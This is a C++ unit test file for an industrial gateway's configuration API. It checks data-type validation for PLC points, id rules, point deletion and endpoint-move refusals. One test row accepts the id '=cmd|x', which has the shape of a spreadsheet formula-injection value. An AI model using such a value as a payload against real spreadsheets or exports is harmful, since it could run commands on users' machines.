      {"s7", R"("point_id":"DB1.DBW4","data_type":"text")", R"(data_type: data_type "text")" + no_number},
      {"mc", R"("point_id":"D10","data_type":" String ")", R"(data_type: data_type "String")" + no_number},
      {"fins", R"("point_id":"DM7","data_type":"text")", R"(data_type: data_type "text")" + no_number},
      {"ads", R"("point_id":"MAIN.name","data_type":"text")", R"(data_type: data_type "text")" + no_number},
      {"mqtt", R"("point_id":"plant/t1","data_type":"text")", R"(data_type: data_type "text")" + no_number},
      {"http", R"("point_id":"$.v","data_type":"bits")",
       R"(data_type: data_type "bits" takes bits out of device memory, and this point's value is a number its device )"
       R"(answers as such: the point would be BAD at every poll)"},
      {"http", R"("point_id":"$.v","data_type":"int16")", "ok"},
      {"modbus-tcp", R"("point_id":"40002","data_type":"bits")", "ok"},
      {"modbus-tcp", R"("point_id":"calc","point_type":"derived","formula":"1","data_type":"bits")",
       R"(data_type: data_type "bits" takes bits out of device memory, and this point's value is a number its )"
       R"(formula computes: the point would be BAD at every poll)"},
  };
  // The messages are compared in full here, unlike the prefix comparisons in the test before, so
  // rewording one means changing its row.
  for (const auto& [device, members, expected] : cases) {
    EXPECT_EQ(create(device, members), expected) << members;
  }
  current.points.push_back(config::PointConfig{});
  // The reference stays valid because nothing is added to `current.points` after it; another push
  // could move the elements.
  auto& stored = current.points.back();
  stored.device_id = "s7";
  stored.point_id = "DB1.DBD0";
  stored.protocol = "s7";
  stored.address = "10.0.0.8:1";
  stored.data_type = "float32";
  const auto update = [&](std::string_view text) {
    return refused_field(
        mgmt::devices::plan_update_point(current, "s7", "DB1.DBD0", body_of<mgmt::devices::PointUpdateBody>(text)));
  };
  // The stored address holds 4 bytes, which fits float32 but not float64.
  EXPECT_TRUE(update(R"({"data_type":"float64"})").starts_with("data_type: ")) << update(R"({"data_type":"float64"})");
  // Only the id is sent, yet `data_type` is blamed: the stored float32 needs 4 bytes and the new
  // address holds 2. Moving to another address of 4 bytes is accepted.
  EXPECT_TRUE(update(R"({"point_id":"DB1.DBW0"})").starts_with("data_type: ")) << update(R"({"point_id":"DB1.DBW0"})");
  EXPECT_EQ(update(R"({"point_id":"DB1.DBD4"})"), "ok");
}

// The rule for ids concerns control characters, blanks at either end and broken encoding. Inner
// blanks, non-ASCII letters and a leading equals sign are allowed.
TEST(IdRule, ControlCharactersAndOuterBlanks) {
  // The last row is a backslash followed by the letter t, two printable characters, and so is not
  // the tab refused below.
  for (std::string_view ok : {"plc-1", "ns=1;s=a b", "=cmd|x", "温度", "a\\tb"}) {
    EXPECT_EQ(config::id_rule_problem(ok, "id"), std::nullopt) << ok;
  }
  using namespace std::string_view_literals;
  // The `sv` suffix keeps the full length of the literal. Built from a plain C string, the first
  // row would end at its NUL and become the valid id "a". The byte 0xFF cannot occur in valid
  // UTF-8.
  for (std::string_view bad : {"a\0b"sv, "a\tb"sv, "line\n"sv, "\x7f"sv, "\xc2\x85"sv, " lead"sv, "trail\xe3\x80\x80"sv,
                               "\xff"sv}) {
    EXPECT_NE(config::id_rule_problem(bad, "id"), std::nullopt) << bad;
  }
}

TEST(PointPlans, DeletionRemovesOnlyThePoint) {
  const auto current = plant();
  EXPECT_EQ(refused(mgmt::devices::plan_delete_point(current, "plc-1", "40003", "")).substr(0, 30),
            R"(unknown point "plc-1"/"40003" )");
  // An empty reason is replaced by a default text in the summary, so the record of a deletion
  // always gives one.
  auto done = mgmt::devices::plan_delete_point(current, "plc-1", "40001", "");
  ASSERT_TRUE(done);
  EXPECT_EQ(done->summary, R"(delete point "plc-1"/"40001" (reason="控制台操作"))");
  // ASSERT guards the indexing below. The neighbour on the same device and the point of the other
  // device remain, and the device stays even though it lost a point.
  ASSERT_EQ(done->config.points.size(), 2u);
  EXPECT_EQ(done->config.points[0].point_id, "40002");
  EXPECT_EQ(done->config.devices.size(), 1u);
}

// A stored configuration (an earlier build) holds a point naming C under a device reached at A. No
// edit that names no endpoint takes the device to C: the point that carried A, emptied, follows the
// device at A; deleting it, or clearing the device's own A, is refused naming both endpoints.
TEST(PointPlans, AStoredPointNamingAnotherEndpointNeverTakesItsDeviceAlong) {
  const std::string at_a = "10.0.0.5:502", at_c = "10.0.0.7:502";
  // Builds the two layouts the edits need. The device either has endpoint A itself or relies on a
  // point that names it, and the second flag decides which point comes first in the list.
  const auto stored = [&](bool device_endpoint, bool astray_first) {
    config::GatewayConfig c;
    config::DeviceConfig d;
    d.device_id = "g";
    d.protocol = "modbus-tcp";
    if (device_endpoint) d.endpoint = at_a;
    c.devices.push_back(d);
    config::PointConfig carrier;
    carrier.device_id = "g";
    carrier.point_id = "40001";
    carrier.protocol = "modbus-tcp";
    carrier.address = at_a;
    // With no endpoint on the device, this point is what ties it to A, which is why emptying or
    // deleting it is the dangerous edit.
    if (!device_endpoint) carrier.endpoint = at_a;
    config::PointConfig astray = carrier;
    astray.point_id = "40010";
    astray.endpoint = astray.address = at_c;
    c.points = astray_first ? std::vector{astray, carrier} : std::vector{carrier, astray};
    return c;
  };
  using mgmt::devices::DeviceUpdateBody;
  using mgmt::devices::PointUpdateBody;
  // The edit is kept as a function, not as a finished plan, so the loop can first assert where the
  // device is reached and only then run it on the row's own configuration.
  struct Case {
    std::string what;
    config::GatewayConfig current;
    std::function<mgmt::devices::Planned(const config::GatewayConfig&)> edit;
  };
  // In the first two rows the device is held at A by its first point. In the third the straying
  // point comes first, so once the device's own endpoint is cleared, C would be the endpoint its
  // points lead to.
  const Case cases[] = {
      {"emptying the carrier's endpoint", stored(false, false),
       [](const auto& c) { return mgmt::devices::plan_update_point(c, "g", "40001", body_of<PointUpdateBody>(R"({"endpoint":""})")); }},
      {"deleting the carrier", stored(false, false),
       [](const auto& c) { return mgmt::devices::plan_delete_point(c, "g", "40001", ""); }},
      {"clearing the device's endpoint", stored(true, true),
       [](const auto& c) { return mgmt::devices::plan_update_device(c, "g", body_of<DeviceUpdateBody>(R"({"endpoint":""})")); }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    // Confirms the starting position. If the device were not reached at A to begin with, the
    // checks after the edit would prove nothing.
    ASSERT_EQ(southbound::device_connection_endpoint(c.current, "g"), at_a);
    const auto planned = c.edit(c.current);
    // Two outcomes keep the rule: the edit commits and the device is still reached at A, or it is
    // refused with a reason naming the move from A to C.
    if (planned) {
      EXPECT_EQ(southbound::device_connection_endpoint(planned->config, "g"), at_a);
      continue;
    }
    const auto reply = json::parse(planned.error().reply.body);
    EXPECT_EQ(reply["field"], "endpoint") << reply;
    EXPECT_NE(reply["reason"].get<std::string>().find(fmt::format(R"(device "g" from "{}" to "{}")", at_a, at_c)),
              std::string::npos)
        << reply;
  }
  // Only the emptied carrier is an edit the device survives where it was.
  EXPECT_TRUE(cases[0].edit(cases[0].current));
  EXPECT_FALSE(cases[1].edit(cases[1].current));
  EXPECT_FALSE(cases[2].edit(cases[2].current));
}

}  // namespace
}  // namespace brenvo
